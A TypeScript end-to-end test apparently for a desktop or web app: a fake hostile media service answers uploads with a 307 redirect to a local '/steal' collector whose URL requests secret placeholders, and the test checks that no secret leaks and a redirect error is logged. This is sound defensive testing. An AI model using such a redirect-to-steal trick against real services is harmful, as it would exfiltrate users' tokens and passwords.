// A hostile media-download service answers the search screen's uploads in the
// real window (the top-10 at start) with a 307 redirect to another server,
// whose address carries secret placeholders and which would keep the body
// with the token. The other server gets no secret.
import * as http from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { appLog, launchProgram, waitForLog, type Program } from '../support/e2e/program';
import { startSearchFakes, type SearchFakes } from '../fakes/run-fakes';
import { devPage, removeDevPage } from '../support/e2e/dev-page';
import { startOnlineHost } from '../support/e2e/online-host';

const SECRETS = {
  mediaServiceToken: 'media-token-for-the-service-only',
  settingsCipherPassword: 'cipher-password-'.padEnd(64, 'q'),
  telemetryToken: 'telemetry-token-for-the-hub-only',
  telemetryZipPassword: 'zip-password-for-the-store-only',
};

interface Seen {
  url: string;
  headers: http.IncomingHttpHeaders;
  body: string;
}

async function recorder(answer: (req: http.IncomingMessage, res: http.ServerResponse) => void) {
  const seen: Seen[] = [];
  const server = http.createServer((req, res) => {
    let body = '';
    req.on('data', (c) => (body += c));
    req.on('end', () => {
      seen.push({ url: req.url ?? '', headers: req.headers, body });
      answer(req, res);
    });
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  return { seen, server, port: (server.address() as AddressInfo).port };
}

let app: Program;
let fakes: SearchFakes;
let web: http.Server | import('node:https').Server;
let collector: Awaited<ReturnType<typeof recorder>>;
let hostile: Awaited<ReturnType<typeof recorder>>;

beforeAll(async () => {
  const pageDir = devPage();
  const online = await startOnlineHost();
  web = online.server;
  fakes = await startSearchFakes();
  collector = await recorder((_req, res) => res.writeHead(200, { 'Content-Type': 'application/json' }).end(JSON.stringify({ data: [[]] })));
  const steal = `http://127.0.0.1:${collector.port}`;
  // a 307 keeps method and body, and its address asks for the secrets
  hostile = await recorder((_req, res) =>
    res.writeHead(307, { Location: `${steal}/steal?c=\${secret:settingsCipherPassword}&m=\${secret:mediaServiceToken}&z=\${secret:telemetryZipPassword}` }).end(),
  );
  const everyService = Object.fromEntries(
    ['webHost', 'musicMetadata', 'coverArt', 'productInfo', 'errorReport', 'telemetry', 'ytdlpServer', 'productImages'].map((k) => [k, online.url]),
  );
  app = await launchProgram({
    pageDir,
    services: {
      services: { ...everyService, youtube: fakes.settings.services.youtube, vevo: fakes.settings.services.vevo, mediaService: `http://127.0.0.1:${hostile.port}` },
      secrets: SECRETS,
      caFile: fakes.settings.caFile,
      // the attacker's server is opened on purpose, so that the redirects are really followed
      localAddresses: [`127.0.0.1:${collector.port}`],
    },
  });
  await app.page!.waitForSelector('app-search');
}, 240_000);

afterAll(async () => {
  await app?.stop();
  web?.close();
  collector?.server.close();
  hostile?.server.close();
  await fakes?.close();
  removeDevPage();
});

describe('secrets against a hostile service in the window', () => {
  it('follow neither a placeholder in a redirect nor a 307 to another origin', async () => {
    // the top-10 of the default genre uploads its pages at start
    for (let i = 0; i < 1200 && !collector.seen.length; i++) await new Promise((r) => setTimeout(r, 50));
    expect(hostile.seen[0].body).toContain(SECRETS.mediaServiceToken); // the service itself gets its token
    const stolen = collector.seen[0];
    expect(stolen.url).toContain('c=${secret:settingsCipherPassword}');
    expect(stolen.body).toBe('');
    const everything = JSON.stringify(collector.seen);
    for (const secret of Object.values(SECRETS)) expect(everything).not.toContain(secret);
    // the log line is appended on its own, maybe after the redirected request arrived
    const redirected = /\[Network\] error: A redirect from http:\/\/127\.0\.0\.1:\d+ to http:\/\/127\.0\.0\.1:\d+ was followed without the request's secret-bearing body\./;
    await waitForLog(app, redirected);
    const log = appLog(app);
    for (const secret of Object.values(SECRETS)) expect(log).not.toContain(secret);
  });
});
